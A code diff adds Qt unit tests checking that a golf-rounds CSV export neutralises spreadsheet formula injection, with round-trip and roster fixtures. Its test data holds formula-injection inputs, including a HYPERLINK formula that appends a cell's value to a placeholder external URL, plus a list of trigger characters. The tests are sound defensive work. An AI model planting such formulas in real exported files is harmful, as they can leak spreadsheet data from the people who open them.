@@ -82,6 +82,11 @@ private Q_SLOTS:
     void RoundTrip();
     void Fields_data();
     void Fields();
+    void FormulaTexts_data();
+    void FormulaTexts();
+    void FormulaTextsReadBack_data() { FormulaTexts_data(); }
+    void FormulaTextsReadBack();
+    void FormulaRoster();
     void SaveFailure_data();
     void SaveFailure();
     void SaveReplaces();
@@ -143,6 +148,105 @@ void TestRoundsCsv::Fields()
     QFETCH(QString, field);
     QCOMPARE(CsvField(text), field);
     QCOMPARE(ParseCsv(field + QStringLiteral("\r\n")), QList<QStringList>{{text}});
+}
+
+void TestRoundsCsv::FormulaTexts_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("cell"); // as the file holds it
+
+    QTest::newRow("plain") << "Zoë Brontë"
+                           << "Zoë Brontë";
+    QTest::newRow("empty") << ""
+                           << "";
+    QTest::newRow("trigger inside") << "Ann=1"
+                                    << "Ann=1";
+    QTest::newRow("blank before trigger") << " =1"
+                                          << " =1";
+    QTest::newRow("equals") << "=1+1"
+                            << "'=1+1";
+    QTest::newRow("plus") << "+44 Links"
+                          << "'+44 Links";
+    QTest::newRow("minus") << "-Pine"
+                           << "'-Pine";
+    QTest::newRow("number-like text") << "-1.2"
+                                      << "'-1.2";
+    QTest::newRow("at") << "@SUM(A1:A2)"
+                        << "'@SUM(A1:A2)";
+    QTest::newRow("tab") << "\tAnn"
+                         << "'\tAnn";
+    QTest::newRow("carriage return, quoted") << "\rAnn"
+                                             << "\"'\rAnn\"";
+    QTest::newRow("lone trigger") << "="
+                                  << "'=";
+    QTest::newRow("apostrophe, no trigger") << "'Tis"
+                                            << "'Tis";
+    QTest::newRow("apostrophe inside") << "O'Neill"
+                                       << "O'Neill";
+    QTest::newRow("apostrophes only") << "''"
+                                      << "''";
+    QTest::newRow("apostrophe, trigger") << "'=x"
+                                         << "''=x";
+    QTest::newRow("apostrophes, trigger") << "''+x"
+                                          << "'''+x";
+    QTest::newRow("apostrophe, tab") << "'\tx"
+                                     << "''\tx";
+    QTest::newRow("link with comma and quotes")
+        << "=HYPERLINK(\"http://example.com/?\"&A1,\"Pine\")"
+        << "\"'=HYPERLINK(\"\"http://example.com/?\"\"&A1,\"\"Pine\"\")\"";
+}
+
+void TestRoundsCsv::FormulaTexts()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, cell);
+    QCOMPARE(CsvField(GuardCsvText(text)), cell);
+}
+
+// Reading a cell as the import will (RFC 4180, then the inverse guard) gives the text back.
+void TestRoundsCsv::FormulaTextsReadBack()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, cell);
+    const QList<QStringList> records = ParseCsv(cell + QStringLiteral("\r\n"));
+    QCOMPARE(records.size(), 1);
+    QCOMPARE(records[0].size(), 1);
+    QCOMPARE(UnguardCsvText(records[0][0]), text);
+}
+
+void TestRoundsCsv::FormulaRoster()
+{
+    const ProfileFile players(Fixture("formula-players.ini"));
+    const ProfileFile coursesFile(Fixture("formula-courses.ini"));
+    CourseList courses;
+    LoadCourseList(coursesFile, courses);
+
+    const QList<QStringList> records =
+        ParseCsv(QString::fromUtf8(RoundsCsv(players, courses).mid(3)));
+    // Names whose order is the same by code point and by collation. (70 - 76.5) x 113 / 130 =
+    // -5.65: negative differentials stay numbers.
+    const QList<QStringList> expected{
+        {"Player", "Date", "Course", "Score", "Rating", "Slope", "Differential",
+         "WHS Differential"},
+        {"''=x", "'-2024-06-01", "'@Links", "80", "72.0", "113", "8.0", "8.0"},
+        {"'+Ann", "2024-06-03", "'Tis Links", "75", "", "", "", ""},
+        {"'=1+1", "2024-05-02", "'=HYPERLINK(\"http://example.com/?\"&A1,\"Pine\")", "70", "76.5",
+         "130", "-5.7", "-5.6"},
+    };
+    QCOMPARE(records, expected);
+
+    // No text cell starts a formula; every number cell is empty or a number.
+    const QString triggers = QStringLiteral("=+-@\t\r");
+    for (const QStringList& record : records.mid(1)) {
+        for (qsizetype column = 0; column < 3; ++column)
+            QVERIFY2(record[column].isEmpty() || !triggers.contains(record[column][0]),
+                     qPrintable(record[column]));
+        for (qsizetype column = 3; column < record.size(); ++column) {
+            bool number = false;
+            record[column].toDouble(&number);
+            QVERIFY2(record[column].isEmpty() || number, qPrintable(record[column]));
+        }
+    }
 }
 
 void TestRoundsCsv::SaveFailure_data()
